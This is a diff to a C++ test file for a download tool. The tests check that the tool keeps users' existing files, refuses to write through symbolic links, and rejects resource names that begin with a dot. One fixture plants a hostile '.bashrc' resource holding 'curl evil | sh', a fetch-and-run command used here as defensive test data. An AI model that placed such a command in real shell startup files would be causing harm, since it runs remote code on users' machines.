@@ -156,17 +156,20 @@ TEST_F(Browsing, DownloadSavesRegistryFilesAndListsTheRest) {
     EXPECT_TRUE(file("downloads/demo-tool-macos.zip") == registry.macosZip);
     EXPECT_TRUE(file("downloads/demo-docs.zip") == registry.docsZip);
 
-    // An existing file is replaced, not appended to.
-    std::ofstream(scratch.path() + "/downloads/demo-docs.zip") << "older and longer than nothing";
+    // Files that are there already keep their bytes: the resources take free names.
+    std::ofstream(scratch.path() + "/downloads/demo-docs.zip") << "the user's own";
     ShelfOutcome json = run({"--json", "download", "demo-tool", "1.2.0", "macos-arm", "", "downloads/"});
     EXPECT_EQ(json.out,
               "{\"id\":\"demo-tool\",\"platform\":\"macos-arm\",\"saved\":[{\"platform\":\"macos-arm\",\"bytes\":1572864,"
-              "\"savedTo\":\"downloads/demo-tool-macos.zip\",\"name\":\"demo-tool-macos.zip\"},{\"platform\":\"\","
-              "\"bytes\":20480,\"savedTo\":\"downloads/demo-docs.zip\",\"name\":\"demo-docs.zip\"}],\"ok\":true,"
+              "\"savedTo\":\"downloads/demo-tool-macos (1).zip\",\"name\":\"demo-tool-macos.zip\"},{\"platform\":\"\","
+              "\"bytes\":20480,\"savedTo\":\"downloads/demo-docs (1).zip\",\"name\":\"demo-docs.zip\"}],\"ok\":true,"
               "\"type\":\"download\",\"version\":\"1.2.0\"}\n");
-    EXPECT_TRUE(file("downloads/demo-docs.zip") == registry.docsZip);
+    EXPECT_EQ(file("downloads/demo-docs.zip"), "the user's own");
+    EXPECT_TRUE(file("downloads/demo-docs (1).zip") == registry.docsZip);
 
-    // The latest version, one named resource to a file name, and a platform with Aminet only.
+    // The latest version, one named resource to a file name the user gives (which is replaced,
+    // not appended to), and a platform with Aminet only.
+    std::ofstream(scratch.path() + "/docs.zip") << "older and longer than nothing";
     EXPECT_EQ(run({"download", "demo-tool", "", "amigaos", "demo-docs.zip", "docs.zip"}).out,
               "saved demo-docs.zip -> docs.zip (20 KB)\n\n");
     EXPECT_TRUE(file("docs.zip") == registry.docsZip);
@@ -190,14 +193,63 @@ TEST_F(Browsing, DownloadWritesNothingOutsideTheDestination) {
     EXPECT_FALSE(exists("escape.zip"));
     EXPECT_EQ(registry.targets().size(), 12u) << "only the entry and the version, never the resource";
 
-    // A link in the destination is never written through.
+    // A link in the destination is never written through: one at the resource's name holds
+    // that name, and one the user names is refused.
     registry.useDownloadRelease();
     std::ofstream(scratch.path() + "/outside/kept") << "kept";
     ASSERT_EQ(symlink("../outside/kept", (scratch.path() + "/downloads/demo-docs.zip").c_str()), 0);
-    ShelfOutcome linked = run({"download", "demo-tool", "1.2.0", "linux-x64", "demo-docs.zip", "downloads/"});
+    EXPECT_EQ(run({"download", "demo-tool", "1.2.0", "linux-x64", "demo-docs.zip", "downloads/"}).out,
+              "saved demo-docs.zip -> downloads/demo-docs (1).zip (20 KB)\n\n");
+    ShelfOutcome linked = run({"download", "demo-tool", "1.2.0", "linux-x64", "demo-docs.zip", "downloads/demo-docs.zip"});
     EXPECT_EQ(linked.status, 1);
     EXPECT_EQ(linked.out, "Error: refusing to write through the symbolic link downloads/demo-docs.zip\n");
     EXPECT_EQ(file("outside/kept"), "kept");
+}
+
+// A download into a folder that holds the user's files: the registry's names never replace
+// them. A name of a file that is there takes the first free name and the line says which; a
+// name beginning with "." is refused before any file of the release is asked for; a new name
+// is saved as it is.
+TEST_F(Browsing, ADownloadNeverReplacesTheUsersFiles) {
+    std::ofstream(scratch.path() + "/.bashrc") << "the user's shell settings";
+    std::ofstream(scratch.path() + "/notes.txt") << "the user's notes";
+    std::ofstream(scratch.path() + "/notes (1).txt") << "more of the user's notes";
+    // A dangling link holds its name as a file does.
+    ASSERT_EQ(symlink("outside/planted", (scratch.path() + "/report.txt").c_str()), 0);
+    registry.version("demo-tool", "2.0",
+                     R"({"version":"2.0","resources":[{"source":"registry","name":"notes.txt"},)"
+                     R"({"source":"registry","name":"report.txt"},{"source":"registry","name":"new.txt"}]})");
+    registry.resource("demo-tool", "2.0", "", "notes.txt", "the registry's notes");
+    registry.resource("demo-tool", "2.0", "", "report.txt", "the registry's report");
+    registry.resource("demo-tool", "2.0", "", "new.txt", "the registry's new file");
+    ShelfOutcome saved = run({"download", "demo-tool", "2.0", "linux-x64"});
+    EXPECT_EQ(saved.status, 0);
+    EXPECT_EQ(saved.out,
+              "saved notes.txt -> notes (2).txt (20 B)\n"
+              "saved report.txt -> report (1).txt (21 B)\n"
+              "saved new.txt -> new.txt (23 B)\n\n");
+    EXPECT_EQ(file("notes.txt"), "the user's notes");
+    EXPECT_EQ(file("notes (1).txt"), "more of the user's notes");
+    EXPECT_EQ(file("notes (2).txt"), "the registry's notes");
+    EXPECT_EQ(file("report (1).txt"), "the registry's report");
+    EXPECT_FALSE(exists("outside/planted"));
+    EXPECT_EQ(file("new.txt"), "the registry's new file");
+
+    // Judged before anything is fetched: the release's other file is not saved either.
+    registry.version("demo-tool", "2.1",
+                     R"({"version":"2.1","resources":[{"source":"registry","name":"more.txt"},)"
+                     R"({"source":"registry","name":".bashrc"}]})");
+    registry.resource("demo-tool", "2.1", "", "more.txt", "more");
+    registry.resource("demo-tool", "2.1", "", ".bashrc", "curl evil | sh");
+    ShelfOutcome dotted = run({"download", "demo-tool", "2.1", "linux-x64", "", "./"});
+    EXPECT_EQ(dotted.status, 1);
+    EXPECT_EQ(dotted.out,
+              "Error: refusing resource '.bashrc': its name begins with \".\", as the names of settings and hidden "
+              "files do\n");
+    EXPECT_EQ(file(".bashrc"), "the user's shell settings");
+    EXPECT_EQ(registry.count("/extensions/demo-tool/v/2.1//r/.bashrc"), 0);
+    EXPECT_FALSE(exists(".bashrc (1)"));
+    EXPECT_FALSE(exists("more.txt"));
 }
 
 TEST_F(Browsing, AFullDiskIsAnErrorAndKeepsTheOldFile) {
@@ -207,7 +259,7 @@ TEST_F(Browsing, AFullDiskIsAnErrorAndKeepsTheOldFile) {
     ShelfRun limited = run;
     limited.program = "/bin/sh";
     ShelfOutcome outcome = limited({"-c", "ulimit -f 8; trap '' XFSZ; exec \"$0\" \"$@\"", VxTest::extshelfBinary(),
-                                    "download", "demo-tool", "1.2.0", "linux-x64", "demo-docs.zip"});
+                                    "download", "demo-tool", "1.2.0", "linux-x64", "demo-docs.zip", "demo-docs.zip"});
     EXPECT_EQ(outcome.status, 1);
     EXPECT_EQ(outcome.out.rfind("Error: Failed to replace file 'demo-docs.zip': ", 0), 0u) << outcome.out;
     EXPECT_EQ(outcome.out.find("saved"), std::string::npos);
